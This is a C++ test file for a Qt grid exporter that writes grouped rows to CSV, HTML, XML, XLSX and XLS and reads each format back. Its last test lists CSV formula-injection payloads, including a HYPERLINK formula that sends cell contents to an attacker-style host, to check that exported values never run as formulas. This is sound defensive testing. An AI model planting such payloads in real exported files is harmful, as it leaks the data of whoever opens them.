// Grid export: every row with all groups expanded, read back from each format.

#include "SpreadsheetReaders.h" // glib before Qt keywords

#include "GridFixture.h"

#include "platform/grid/GridExporter.h"
#include "platform/grid/GridModel.h"
#include "platform/grid/GridView.h"
#include "platform/grid/XlsWorkbookWriter.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QXmlStreamReader>

#include <gtest/gtest.h>

using namespace qd::platform;
using namespace qd::platform::test;

namespace {

// Exports a small grouped grid to CSV, HTML, XML, XLSX and XLS and checks what a reader gets back
// from the result. Each test starts with the five fixture rows grouped by severity, writes into
// its own temporary directory and parses the output again. Sheets read back are flattened to text
// lines by sheetLines and compared with kExpectedLines, so both spreadsheet formats answer to the
// same list. Other tests drive XlsWorkbookWriter directly to reach its limits, or hand the files
// to LibreOffice and are skipped when it is not installed.
class GridExportTest : public ::testing::Test {
protected:
    void SetUp() override {
        // The members dir and model are constructed before this runs, so only objects made in the
        // test bodies, such as a GridView, can count on the application.
        ensureGuiApp();
        // A fatal failure here keeps the test body from running, so no test writes to a directory
        // that does not exist.
        ASSERT_TRUE(dir.isValid());
        model.setColumns(fixtureColumns());
        model.setRows(fixtureFields(), fixtureRows());
        // Grouping takes Severity out of the exported columns: its value appears in the group
        // rows, and data rows carry four values.
        model.groupBy(ColSeverity);
    }
    QString path(const char* name) const { return dir.filePath(QString::fromLatin1(name)); }

    // Removed with its contents when the fixture goes. Every test gets a new fixture, so file
    // names may repeat between tests.
    QTemporaryDir dir;
    GridModel model;
};

// What every format must carry, row by row (texts as shown; group rows as one value).
const QStringList kExpectedLines = {
    "Id|Item Id|Date Received|Note",
    "Severity: Clear (2)",
    "1|B10|02/03/2026|a b",
    "4|L5A|27/02/2026|x",
    "Severity: Minor (2)",
    "2|B2|02/03/2026|tab  here",
    "5|B1|01/03/2026|",
    "Severity: Major (1)",
    "3|L5B|01/03/2026|it's <b>",
};

// A sheet as lines like kExpectedLines (numbers and dates shown as the grid shows them).
QStringList sheetLines(const Sheet& sheet, const QList<int>& xfDates, bool xlsx) {
    // Keyed by sheet row, so the lines come out in row order however the cells were stored.
    QMap<int, QStringList> rows;
    for (auto it = sheet.begin(); it != sheet.end(); ++it) {
        QStringList& row = rows[it.key().first];
        // Pads up to the cell's column, so a skipped cell becomes an empty text and later values
        // keep their place.
        while (row.size() <= it.key().second)
            row.append(QString());
        QString text = it->text;
        if (it->isNumber) {
            // A date is stored as a plain number and differs from one only by its cell format, so
            // the caller passes the format indexes that mean a date.
            const bool isDate = xfDates.contains(it->format);
            // Serials count days from 30 December 1899: 46083 is 02/03/2026. The cast drops the
            // fraction, which holds the time of day.
            text = isDate ? QDate(1899, 12, 30)
                                .addDays(qint64(it->number))
                                .toString(QStringLiteral("dd/MM/yyyy"))
                          : QString::number(it->number);
        }
        row[it.key().second] = text;
    }
    Q_UNUSED(xlsx);
    QStringList out;
    for (auto it = rows.begin(); it != rows.end(); ++it) {
        QStringList r = it.value();
        // An empty last value may have no cell at all, as in the row with id 5, so data rows are
        // filled up to four values. A group row with its single value stays as it is.
        if (r.size() > 1 || !r.first().startsWith(QLatin1String("Severity")))
            while (r.size() < 4)
                r.append(QString());
        out.append(r.join(QLatin1Char('|')));
    }
    return out;
}

TEST_F(GridExportTest, CsvEnclosesEveryValueInSingleQuotes) {
    const QString csv = QString::fromUtf8(GridExporter(model).toCsv());
    // Group rows have one value and no padding, an empty value is still written as '', a quote
    // inside a value is doubled, and the last line ends with CRLF too.
    EXPECT_EQ(csv, "'Id','Item Id','Date Received','Note'\r\n"
                   "'Severity: Clear (2)'\r\n"
                   "'1','B10','02/03/2026','a b'\r\n"
                   "'4','L5A','27/02/2026','x'\r\n"
                   "'Severity: Minor (2)'\r\n"
                   "'2','B2','02/03/2026','tab  here'\r\n"
                   "'5','B1','01/03/2026',''\r\n"
                   "'Severity: Major (1)'\r\n"
                   "'3','L5B','01/03/2026','it''s <b>'\r\n");
}

TEST_F(GridExportTest, HtmlAndXmlAreWellFormedAndCarryEveryRow) {
    QList<QVariantList> rows = fixtureRows();
    // XML 1.0 does not allow the control character 7 even when escaped, so it has to be dropped,
    // while & and < have to be escaped. The checks below expect "bell & <tag>" after parsing.
    rows[3][4] = QStringLiteral("bell\x07 & <tag>");
    // New rows keep the grouping made in SetUp, which the group counts below depend on.
    model.setRows(fixtureFields(), rows);
    GridExporter exporter(model);
    exporter.setTitle(QStringLiteral("Search <results>"));

    // Reading the HTML with an XML parser is the strict part of this test: an unclosed tag or a
    // bare & ends in hasError.
    QXmlStreamReader html(exporter.toHtml());
    int tr = 0;
    QStringList cells;
    QString title;
    while (!html.atEnd()) {
        html.readNext();
        if (html.isStartElement() && html.name() == QLatin1String("tr"))
            ++tr;
        if (html.isStartElement() && html.name() == QLatin1String("title"))
            title = html.readElementText();
        // readElementText reports an error when it meets a child element, so markup that slipped
        // unescaped into a cell fails the test as well.
        if (html.isStartElement() && html.name() == QLatin1String("td"))
            cells.append(html.readElementText());
    }
    EXPECT_FALSE(html.hasError()) << html.errorString().toStdString();
    // One caption row, three group rows and five data rows.
    EXPECT_EQ(tr, 9);
    EXPECT_EQ(title, "Search <results>");
    EXPECT_TRUE(cells.contains("it's <b>"));
    EXPECT_TRUE(cells.contains("bell & <tag>"));

    QXmlStreamReader xml(exporter.toXml());
    int groups = 0;
    int rowsInGroups = 0;
    // Number of group elements open at the moment. A row counts only while this is above zero,
    // which shows that rows are nested in their groups and not merely written after them.
    int depth = 0;
    QStringList notes;
    while (!xml.atEnd()) {
        xml.readNext();
        if (xml.isStartElement() && xml.name() == QLatin1String("group")) {
            ++groups;
            ++depth;
        } else if (xml.isEndElement() && xml.name() == QLatin1String("group")) {
            --depth;
        } else if (xml.isStartElement() && xml.name() == QLatin1String("row") && depth > 0) {
            ++rowsInGroups;
        } else if (xml.isStartElement() && xml.name() == QLatin1String("cell") &&
                   xml.attributes().value("field") == QLatin1String("note")) {
            // This consumes the cell up to its end tag, so the loop goes on with the next element.
            notes.append(xml.readElementText());
        }
    }
    EXPECT_FALSE(xml.hasError()) << xml.errorString().toStdString();
    EXPECT_EQ(groups, 3);
    EXPECT_EQ(rowsInGroups, 5);
    EXPECT_TRUE(notes.contains("bell & <tag>"));
}

TEST_F(GridExportTest, XlsxHoldsNativeNumbersDatesAndTexts) {
    QString error;
    ASSERT_TRUE(GridExporter(model).exportTo(path("list.xlsx"), GridExportFormat::Xlsx, &error))
        << error.toStdString();
    const auto sheetXml = readZipMember(path("list.xlsx"), "xl", "worksheets", "sheet1.xml");
    ASSERT_TRUE(sheetXml);
    // The shared strings part sits directly in "xl", hence the null in place of a second folder. A
    // workbook can do without this part, so its absence is not a failure here.
    const auto shared = readZipMember(path("list.xlsx"), "xl", nullptr, "sharedStrings.xml");
    const Sheet sheet =
        parseXlsxSheet(*sheetXml, shared ? parseSharedStrings(*shared) : QStringList());
    ASSERT_FALSE(sheet.isEmpty());
    // Row 0 holds the captions and row 1 the first group, so row 2 is the first data row, and its
    // column 2 is the received date.
    const SheetCell date = sheet.value({2, 2});
    ASSERT_TRUE(date.isNumber) << "dates are date serials";
    EXPECT_TRUE(sheet.value({2, 0}).isNumber) << "numbers are numbers";
    EXPECT_FALSE(sheet.value({2, 1}).isNumber);
    // Only the format of that one date cell is passed on. A date elsewhere with another format
    // would come out as a bare serial and break the comparison.
    EXPECT_EQ(sheetLines(sheet, {date.format}, true), kExpectedLines);
    // No partial file may stay beside the finished one.
    EXPECT_FALSE(QFile::exists(path("list.xlsx.part")));
}

TEST_F(GridExportTest, XlsIsABiff8WorkbookInACompoundFile) {
    QString error;
    ASSERT_TRUE(GridExporter(model).exportTo(path("list.xls"), GridExportFormat::Xls, &error))
        << error.toStdString();
    const auto stream = readOleStream(path("list.xls"), "Workbook");
    ASSERT_TRUE(stream) << "an OLE2 file with a Workbook stream";
    const BiffWorkbook wb = parseBiff(*stream);
    ASSERT_TRUE(wb.ok);
    EXPECT_TRUE(wb.sheetOffsetOk);
    const SheetCell date = wb.cells.value({2, 2});
    ASSERT_TRUE(date.isNumber);
    // The cell's format is an index into xfFormats, which leads to the key of the format text in
    // formats. The bound has to hold before the index is used below.
    ASSERT_LT(date.format, wb.xfFormats.size());
    EXPECT_EQ(wb.formats.value(wb.xfFormats[date.format]), "dd/mm/yyyy");
    EXPECT_EQ(sheetLines(wb.cells, {date.format}, false), kExpectedLines);
}

// Opened in a spreadsheet program the columns must show their values: dates not as "###",
// texts not cut after a few letters.
TEST_F(GridExportTest, SpreadsheetColumnsAreWideEnoughForTheirValues) {
    ASSERT_TRUE(GridExporter(model).exportTo(path("w.xlsx"), GridExportFormat::Xlsx));
    ASSERT_TRUE(GridExporter(model).exportTo(path("w.xls"), GridExportFormat::Xls));
    const auto sheetXml = readZipMember(path("w.xlsx"), "xl", "worksheets", "sheet1.xml");
    const auto shared = readZipMember(path("w.xlsx"), "xl", nullptr, "sharedStrings.xml");
    const auto stream = readOleStream(path("w.xls"), "Workbook");
    ASSERT_TRUE(sheetXml && stream);
    const BiffWorkbook xls = parseBiff(*stream);
    // Both formats are brought into the same shape, so one loop can check them.
    const struct {
        const char* name;
        Sheet cells;
        QMap<int, double> widths;
    } files[] = {
        {"xlsx", parseXlsxSheet(*sheetXml, shared ? parseSharedStrings(*shared) : QStringList()),
         parseXlsxColumnWidths(*sheetXml)},
        {"xls", xls.cells, xls.columnWidths},
    };
    for (const auto& f : files) {
        SCOPED_TRACE(f.name);
        ASSERT_FALSE(f.widths.isEmpty());
        // Walks the caption row until the first column without a cell.
        for (int i = 0; f.cells.contains({0, i}); ++i) {
            const QString caption = f.cells.value({0, i}).text;
            // Sheet and model columns do not share numbers, because the grouped column is left
            // out: Note is column 3 in the sheet and 4 in the model. The caption links the two,
            // and c ends at -1 when no column has it.
            int c = int(model.columns().size()) - 1;
            while (c >= 0 && model.columns()[c].caption != caption)
                --c;
            ASSERT_GE(c, 0) << caption.toStdString();
            // The width has to fit the caption as well as the values: "Item Id" has 7 characters,
            // while its longest value has 3.
            qsizetype longest = caption.size();
            for (int r = 0; r < model.sourceRowCount(); ++r)
                longest = std::max(longest, model.displayText(r, c).size());
            if (c == ColReceived)
                longest = std::max<qsizetype>(longest, 10); // dd/mm/yyyy
            // Texts above 58 characters need no more than 58. A column without a stored width
            // reads as 0 and fails.
            EXPECT_GE(f.widths.value(i), double(std::min<qsizetype>(longest, 58)))
                << caption.toStdString();
        }
    }
}

TEST_F(GridExportTest, XlsSharedStringsSurviveRecordContinuation) {
    // Square brackets are not allowed in sheet names, and the name read back below has "_" in
    // their place.
    XlsWorkbookWriter xls(QStringLiteral("Long [list]"));
    // The euro sign takes two bytes in BIFF8, so the 9003 characters need 18006 bytes, while one
    // record holds at most 8224. The text is therefore split over at least three records, and
    // "end" shows that its tail arrived.
    const QString longText = QString(9000, QChar(0x20AC)) + QStringLiteral("end"); // > 1 record
    ASSERT_TRUE(xls.addText(0, 0, longText));
    // The many short texts continue the shared string table over further records, so boundaries
    // also fall among ordinary entries.
    for (int r = 1; r <= 3000; ++r)
        ASSERT_TRUE(xls.addText(r, 0, QStringLiteral("value number %1").arg(r)));
    // Rows have to be added in ascending order, and row 3000 is already written, so row 2 is
    // refused.
    EXPECT_FALSE(xls.addText(2, 0, QStringLiteral("out of order")));
    // Row numbers start at 0, which makes 65535 the last one that fits.
    EXPECT_FALSE(xls.addNumber(65536, 0, 1));
    ASSERT_TRUE(xls.save(path("long.xls")));
    const BiffWorkbook wb = parseBiff(*readOleStream(path("long.xls"), "Workbook"));
    ASSERT_TRUE(wb.ok);
    EXPECT_EQ(wb.sheetName, "Long _list_");
    EXPECT_EQ(wb.cells.value({0, 0}).text, longText);
    EXPECT_EQ(wb.cells.value({3000, 0}).text, "value number 3000");
    // One long text and 3000 short ones: the two refused calls have left no cell behind.
    EXPECT_EQ(wb.cells.size(), 3001);
}

TEST_F(GridExportTest, XlsRefusesMoreRowsThanASheetHoldsAndLeavesNoFile) {
    // Without groups the sheet consists of the caption row and the data rows alone, which makes
    // the limit exact.
    model.setGrouping({});
    QList<QVariantList> rows;
    // The data rows alone would fill the sheet, so the caption row makes it one row too many.
    for (int i = 0; i < XlsWorkbookWriter::kMaxRows; ++i)
        rows.append(QVariantList{i});
    model.setRows(fixtureFields(), rows);
    QString error;
    EXPECT_FALSE(GridExporter(model).exportTo(path("big.xls"), GridExportFormat::Xls, &error));
    // The message has to name the limit, so the user learns why the export was refused.
    EXPECT_TRUE(error.contains("65536"));
    // Neither the target nor a partial file may remain after a refusal.
    EXPECT_FALSE(QFile::exists(path("big.xls")));
    EXPECT_FALSE(QFile::exists(path("big.xls.part")));
}

TEST_F(GridExportTest, CollapsedGroupsAreExportedExpanded) {
    GridView view;
    view.setColumns(fixtureColumns());
    view.setRows(fixtureFields(), fixtureRows());
    view.model()->groupBy(ColSeverity);
    // Collapsing is a state of the view, not of the model, and the export has to ignore it.
    view.collapseAll();
    ASSERT_TRUE(view.exportTo(path("view.csv"), GridExportFormat::Csv));
    QFile f(path("view.csv"));
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    // One caption line, three groups and five rows. With the collapsed rows left out there would
    // be only 4 line ends.
    EXPECT_EQ(f.readAll().count("\r\n"), 9);
}

TEST_F(GridExportTest, UnwritablePlaceReportsAnError) {
    // The folder "missing" is not created, so the file cannot be opened for writing.
    const QString target = dir.filePath(QStringLiteral("missing/list.csv"));
    for (GridExportFormat f :
         {GridExportFormat::Csv, GridExportFormat::Xlsx, GridExportFormat::Xls}) {
        // Fresh for each format, so a message left by one cannot satisfy the check of the next.
        QString error;
        EXPECT_FALSE(GridExporter(model).exportTo(target, f, &error));
        EXPECT_FALSE(error.isEmpty());
    }
}

// The files open in a real spreadsheet program (when one is installed).
TEST_F(GridExportTest, SpreadsheetProgramReadsXlsAndXlsx) {
    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (soffice.isEmpty())
        GTEST_SKIP() << "LibreOffice is not installed";
    for (const auto& [name, format] :
         {std::pair{"sheet.xls", GridExportFormat::Xls}, {"sheet.xlsx", GridExportFormat::Xlsx}}) {
        const QString in = path(name);
        ASSERT_TRUE(GridExporter(model).exportTo(in, format));
        // Both inputs have the base name "sheet" and convert to sheet.csv, so each format gets a
        // folder of its own and cannot pass on the other's output.
        const QString out = dir.filePath(QStringLiteral("csv-") + QString::fromLatin1(name));
        QDir().mkpath(out);
        QProcess p;
        // A profile inside the temporary directory keeps the run apart from the user's settings
        // and from an office program that is already open.
        p.start(soffice, {QStringLiteral("-env:UserInstallation=file://") + dir.path() +
                              QStringLiteral("/lo-profile"),
                          QStringLiteral("--headless"), QStringLiteral("--convert-to"),
                          // UTF-8, comma, cells as shown (dates in the sheet's own format)
                          QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76,1,,0,false,"
                                         "true,true"),
                          QStringLiteral("--outdir"), out, in});
        // False on a timeout and also when the program did not start. The exit code is not looked
        // at; the output file opened below decides.
        ASSERT_TRUE(p.waitForFinished(120000));
        QFile csv(out + QLatin1Char('/') + QFileInfo(in).completeBaseName() +
                  QStringLiteral(".csv"));
        ASSERT_TRUE(csv.open(QIODevice::ReadOnly)) << name;
        QStringList lines;
        for (const QByteArray& l : csv.readAll().split('\n')) {
            // Trimming removes a carriage return left by the split, and the empty piece after the
            // last line end is skipped below.
            QString s = QString::fromUtf8(l).trimmed();
            if (s.isEmpty())
                continue;
            // CSV output fills each line to the sheet's width, so a group row arrives as
            // "Severity: Clear (2),,,". Data rows keep their trailing comma, since it stands for
            // an empty note.
            if (s.startsWith(QLatin1String("Severity")))
                while (s.endsWith(QLatin1Char(',')))
                    s.chop(1);
            // A plain replacement is enough because no fixture value contains a comma.
            lines.append(s.replace(QLatin1Char(','), QLatin1Char('|')));
        }
        EXPECT_EQ(lines, kExpectedLines) << name;
    }
}

// The cells of the first sheet of a flat OpenDocument spreadsheet, row by row: each non-empty
// cell's shown text (paragraphs joined by "\n") and whether it holds a formula.
struct SheetCell {
    QString text;
    bool formula = false;
};
// Reads the XML as a stream and keeps the cell being built between events. Empty cells are
// dropped, so an index in a row is a column number only if no cell before it was empty. Repeat
// counts are not read, so a repeated row or cell appears once.
QList<QList<SheetCell>> flatOdsRows(const QByteArray& xml) {
    QList<QList<SheetCell>> rows;
    QXmlStreamReader r(xml);
    SheetCell cell;
    bool inCell = false;
    bool inParagraph = false;
    int paragraphs = 0;
    while (!r.atEnd()) {
        r.readNext();
        const QStringView name = r.qualifiedName();
        if (r.isStartElement()) {
            if (name == u"table:table-row") {
                rows.append(QList<SheetCell>());
            } else if (name == u"table:table-cell") {
                inCell = true;
                paragraphs = 0;
                // The same object serves every cell, so text and formula flag of the previous one
                // have to be cleared.
                cell = {};
                cell.formula = r.attributes().hasAttribute(QStringLiteral("table:formula"));
            } else if (inCell && name == u"text:p") {
                inParagraph = true;
                // Counts before adding, so the first paragraph gets no line break and each later
                // one does.
                if (paragraphs++ > 0)
                    cell.text += QLatin1Char('\n');
            } else if (inCell && name == u"text:tab") {
                cell.text += QLatin1Char('\t');
            } else if (inCell && name == u"text:line-break") {
                cell.text += QLatin1Char('\n');
            } else if (inCell && name == u"text:s") {
                const QStringView c = r.attributes().value(QStringLiteral("text:c"));
                // The format writes runs of spaces as an element with a count: text:c of 3 gives
                // three spaces, and a missing count means one.
                cell.text += QString(c.isEmpty() ? 1 : c.toInt(), QLatin1Char(' '));
            }
        } else if (r.isCharacters() && inParagraph) {
            // Characters outside a paragraph are only the layout of the XML and do not belong to
            // the cell.
            cell.text += r.text();
        } else if (r.isEndElement() && name == u"text:p") {
            inParagraph = false;
        } else if (r.isEndElement() && name == u"table:table-cell") {
            inCell = false;
            // A formula with an empty result is kept, or it would escape the caller's check.
            if ((!cell.text.isEmpty() || cell.formula) && !rows.isEmpty())
                rows.last().append(cell);
        } else if (r.isEndElement() && name == u"table:table") {
            break; // the first sheet only
        }
    }
    return rows;
}

// Stored texts a staff member exports must come back as the same one cell each in a real
// spreadsheet program that reads the file with its usual settings (comma, double quotes,
// formulas evaluated), and none may run as a formula.
TEST_F(GridExportTest, CsvValuesStayOneCellAndNeverRunInASpreadsheet) {
    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    if (soffice.isEmpty())
        GTEST_SKIP() << "LibreOffice (soffice) is not installed: scripts/install-deps adds it";
    // The values cover the characters that can start a formula (= + - @), a tab or carriage return
    // in front of one, line breaks, and commas and quotes that could split a value. In the first
    // entry a split at the commas would leave a cell starting with "=".
    const QStringList hostile = {
        QStringLiteral(R"(ok,=HYPERLINK("http://evil.example/?"&A1),x)"),
        QStringLiteral(R"(=HYPERLINK("http://evil.example/"))"),
        QStringLiteral("=1+2"),
        QStringLiteral("+1+2"),
        QStringLiteral("-2+3"),
        QStringLiteral("@SUM(1+1)"),
        QStringLiteral("\t=1+2"),
        QStringLiteral("\r=1+2"),
        QStringLiteral("line one\r\nline two,=3+4"),
        QStringLiteral("say \"hi\", 'bye'"),
        QStringLiteral("'=1+2'"),
        QStringLiteral("\",=1+2,\""),
    };
    QList<QVariantList> rows;
    // The id is the position plus one, which later leads from a row read back to its original
    // text. Every other value is non-empty, so no cell gets dropped on reading.
    for (int i = 0; i < hostile.size(); ++i)
        rows.append({i + 1, hostile[i], at(2026, 3, 2), 1, QStringLiteral("n"), 100});
    model.setRows(fixtureFields(), rows);
    const QString in = path("hostile.csv");
    ASSERT_TRUE(GridExporter(model).exportTo(in, GridExportFormat::Csv));

    const QString out = dir.filePath(QStringLiteral("read-back"));
    QDir().mkpath(out);
    QProcess p;
    p.start(soffice, {QStringLiteral("-env:UserInstallation=file://") + dir.path() +
                          QStringLiteral("/lo-profile"),
                      QStringLiteral("--headless"),
                      // comma, double quotes, UTF-8, from line 1, formulas evaluated
                      QStringLiteral("--infilter=CSV:44,34,76,1,,0,false,true,false,false,false,"
                                     "-1,true"),
                      QStringLiteral("--convert-to"), QStringLiteral("fods"),
                      QStringLiteral("--outdir"), out, in});
    // A generous bound: a cold start of the office program on a busy machine.
    ASSERT_TRUE(p.waitForFinished(300000));
    QFile sheet(out + QStringLiteral("/hostile.fods"));
    ASSERT_TRUE(sheet.open(QIODevice::ReadOnly)) << p.readAllStandardError().toStdString();
    const QList<QList<SheetCell>> read = flatOdsRows(sheet.readAll());

    // The shown text of a cell, with the file's own single-quote enclosure taken off.
    auto unquoted = [](QString t) {
        // The length check keeps a single quote from counting as both the opening and the closing
        // one.
        if (t.size() >= 2 && t.startsWith(QLatin1Char('\'')) && t.endsWith(QLatin1Char('\'')))
            t = t.mid(1, t.size() - 2);
        // Doubled quotes are undone only after the enclosure is gone: '''=1+2''' becomes ''=1+2''
        // and then '=1+2'.
        return t.replace(QStringLiteral("''"), QStringLiteral("'"));
    };
    int seen = 0;
    for (const QList<SheetCell>& row : read) {
        // Runs before any row is skipped, so caption and group rows are checked for formulas too.
        for (const SheetCell& c : row)
            EXPECT_FALSE(c.formula) << c.text.toStdString();
        if (row.isEmpty())
            continue;
        bool isNumber = false;
        const int id = unquoted(row[0].text).toInt(&isNumber);
        if (!isNumber || id < 1 || id > hostile.size())
            continue; // the header and group lines
        ++seen;
        QString expected = hostile[id - 1];
        // The pair has to go first. With the lone "\r" replaced before it, one CRLF would turn
        // into two line breaks.
        expected.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
        expected.replace(QLatin1Char('\r'), QLatin1Char('\n'));
        SCOPED_TRACE(expected.toStdString());
        // A value split at a comma would give more cells than this. The assertion also guards the
        // fixed indexes below.
        ASSERT_EQ(row.size(), 4); // Id, Item Id, Date Received, Note
        QString item = unquoted(row[1].text);
        // A value that would start a formula carries one "'" in front of it.
        if (item != expected && item.startsWith(QLatin1Char('\'')))
            item = item.mid(1);
        EXPECT_EQ(item, expected);
        // The last column still holds its own value, so nothing in the item text has shifted the
        // cells after it.
        EXPECT_EQ(unquoted(row[3].text), QStringLiteral("n"));
    }
    // Rows that cannot be recognised are skipped above without a failure, so this count is what
    // shows that all 12 values were found.
    EXPECT_EQ(seen, hostile.size());
}

} // namespace
